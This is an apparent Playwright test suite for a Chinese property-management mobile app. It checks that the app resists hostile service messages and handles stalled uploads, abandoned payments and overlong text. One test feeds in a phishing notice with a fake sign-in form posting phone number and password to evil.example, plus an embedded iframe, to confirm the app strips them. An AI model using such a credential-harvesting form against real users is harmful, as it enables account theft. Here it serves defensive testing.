import { describe, expect, it } from 'vitest';
import { expectToast, hasBrowser, phone, shot, steadyBox, storeSession, win } from './harness';
import { fixturePhoto, tapSheet, titleAction } from './repair-helpers';
import { onHomeTab, tapTile } from './resident-helpers';
import { useStack } from './way-in-helpers';

describe.skipIf(!hasBrowser)('what a hostile service text or a careless user cannot do', () => {
  const stackOf = useStack();

  it('shows a notice carrying a fake sign-in form and links with neither the form nor a way out of the app', async () => {
    const { page, errors } = await onHomeTab(stackOf(), '13800000001');
    await page.route('**/api/message/showMessage', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          apiResultType: 0,
          result: {
            id: 'n-5', title: '账号安全提醒', createTime: Date.now(),
            content:
              '<p>您的账号存在风险，请重新登录：</p>' +
              '<form action="https://evil.example/steal"><input name="mobile" placeholder="手机号"><input type="password" name="pwd"><button>登录</button></form>' +
              '<iframe src="https://evil.example/frame"></iframe>' +
              '<p><a href="https://example.com/rules" target="_top">查看规则</a> <a href="/index.html">回到首页</a></p>' +
              '<img src="image/repair.png" alt="示意图">',
          },
        }),
      }),
    );
    await win(page, 'resources/home').locator('.home-notice').first().tap();
    const detail = win(page, 'resources/message/mesdetal');
    await detail.locator('.notice-content p').first().waitFor();
    const content = detail.locator('.notice-content');
    await expect.poll(() => content.locator('form, input, button, iframe, select, textarea').count()).toBe(0);
    const links = () => content.locator('a').evaluateAll((all) => all.map((a) => ({ href: a.getAttribute('href'), target: a.getAttribute('target'), rel: a.getAttribute('rel') })));
    await expect.poll(links).toEqual([
      { href: 'https://example.com/rules', target: '_blank', rel: 'noopener noreferrer' },
      { href: null, target: null, rel: null },
    ]);
    await expect.poll(() => content.locator('img').getAttribute('src')).toBe('image/repair.png');
    const before = page.url();
    await content.locator('a', { hasText: '回到首页' }).tap();
    await page.waitForTimeout(200);
    expect(page.url()).toBe(before);
    await shot(page, 'hardening-notice-form');
    expect(errors).toEqual([]);
  });

  it('shows no payment sheet or toast for an order that arrives after its payment screen was left', async () => {
    const { page, errors } = await onHomeTab(stackOf(), '13800000001');
    let release: () => void = () => undefined;
    const held = new Promise<void>((resolve) => (release = resolve));
    let asked = 0;
    await page.route('**/api/commPay/createOrder4Ali', async (route) => {
      asked++;
      await held;
      await route.continue();
    });
    await tapTile(page, '物业缴费');
    await win(page, 'property').locator('.fee-pay:not([disabled])').tap();
    const pay = win(page, 'resources/property/pay');
    await pay.locator('.pay-ali').tap();
    await expect.poll(() => asked).toBe(1);
    await pay.locator('.title-back').tap();
    await pay.waitFor({ state: 'detached' });
    const order = page.waitForResponse((r) => r.url().endsWith('/api/commPay/createOrder4Ali'));
    release();
    await order;
    await page.waitForTimeout(600);
    expect(await page.locator('.pay-sheet-confirm').count()).toBe(0);
    expect(await page.locator('ion-toast, ion-alert').count()).toBe(0);
    await shot(page, 'hardening-left-payment');
    expect(errors).toEqual([]);
  });

  it('ends an upload that never answers in "文件上传失败", and the repair can still be sent', async () => {
    const stack = stackOf();
    const { page, errors } = await phone(stack);
    await storeSession(stack, page, '13800000001');
    // The app's timers run on a clock the test can move, so the stalls take no real half-minutes.
    await page.clock.install();
    await page.goto(stack.appUrl);
    await win(page, 'resources/home').locator('.home-notices').waitFor({ state: 'visible' });
    let uploads = 0;
    await page.route('**/api/file/upload', () => void uploads++);
    await tapTile(page, '在线报修');
    await titleAction(page, 'resources/repair/repair', '+').tap();
    const form = win(page, 'repair_apply1');
    await form.locator('.rf-place-input').fill('3栋2单元502 阳台');
    await form.locator('.rf-desc-input').fill('阳台地漏堵塞');
    await form.locator('.pag-add').tap();
    const chooser = page.waitForEvent('filechooser');
    await tapSheet(page, '从相册选择');
    await (await chooser).setFiles([{ name: 'drain.png', mimeType: 'image/png', buffer: fixturePhoto([90, 90, 90], [200, 200, 200]) }]);
    for (let attempt = 1; attempt <= 3; attempt++) {
      await expect.poll(() => uploads).toBe(attempt);
      await page.clock.fastForward(30_000);
    }
    await expectToast(page, '文件上传失败');
    expect(uploads).toBe(3);
    await expect.poll(() => form.locator('.pag-thumb').count()).toBe(0);
    const sent = page.waitForRequest((r) => r.url().endsWith('/api/sqRepair/repairApply'));
    await titleAction(page, 'repair_apply1', '发送').tap();
    expect((await sent).postDataJSON()).toMatchObject({ treeSign: '3栋2单元502 阳台', pics: '' });
    await expectToast(page, '申请成功！');
    await shot(page, 'hardening-upload-stalled');
    expect(errors).toEqual([]);
  });

  it('lets the welcome card of a very long community name scroll to its buttons', async () => {
    const stack = stackOf();
    stack.service.ctx.db.users.get(1004)!.villagePositionName = '青桐花园'.repeat(60);
    const { page, errors } = await phone(stack);
    await storeSession(stack, page, '13800000004');
    await page.goto(stack.appUrl);
    const float = win(page, 'resources/webview_float');
    const verify = float.getByRole('button', { name: '我住这，去认证' });
    await verify.waitFor();
    expect((await steadyBox(float.locator('.float-card'))).height).toBeGreaterThan(812);
    // Both ends of the card can be reached: its close mark at the top, the way on at the bottom.
    for (const selector of ['.float-close', '.float-x']) {
      await float.locator(selector).scrollIntoViewIfNeeded();
      const box = await steadyBox(float.locator(selector));
      expect(box.y).toBeGreaterThanOrEqual(0);
      expect(box.y + box.height).toBeLessThanOrEqual(812);
    }
    await shot(page, 'hardening-long-welcome');
    await verify.tap();
    await win(page, 'resources/house/ch_house').waitFor();
    expect(errors).toEqual([]);
  });

  it('keeps "缴费" and "删除" on screen beside a 60-character plate', async () => {
    const { page, errors } = await onHomeTab(stackOf(), '13800000001');
    const plate = '苏A' + 'W'.repeat(58);
    await page.route('**/api/system/queryTempCarBrandPager', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({ apiResultType: 0, result: { dataList: [{ id: 901, carBrand: plate }, { id: 902, carBrand: '苏A12345' }], pageCount: 1 } }),
      }),
    );
    await tapTile(page, '停车收费');
    await win(page, 'parking').getByRole('button', { name: '临时车辆' }).tap();
    const row = win(page, 'resources/property/temp-parking').locator('.temp-car').first();
    await row.waitFor();
    await expect.poll(() => row.locator('.temp-car-plate').textContent()).toBe(plate);
    // The window slides in: measure once it stands.
    await expect.poll(async () => (await win(page, 'resources/property/temp-parking').boundingBox())?.x).toBe(0);
    for (const name of ['缴费', '删除']) {
      const box = await steadyBox(row.getByRole('button', { name }));
      expect(box.x).toBeGreaterThanOrEqual(0);
      expect(box.x + box.width).toBeLessThanOrEqual(375);
      expect(box.width).toBeGreaterThan(40);
    }
    const plateBox = await steadyBox(row.locator('.temp-car-plate'));
    expect(plateBox.x + plateBox.width).toBeLessThanOrEqual((await steadyBox(row.getByRole('button', { name: '缴费' }))).x);
    await shot(page, 'hardening-long-plate');
    expect(errors).toEqual([]);
  });
});
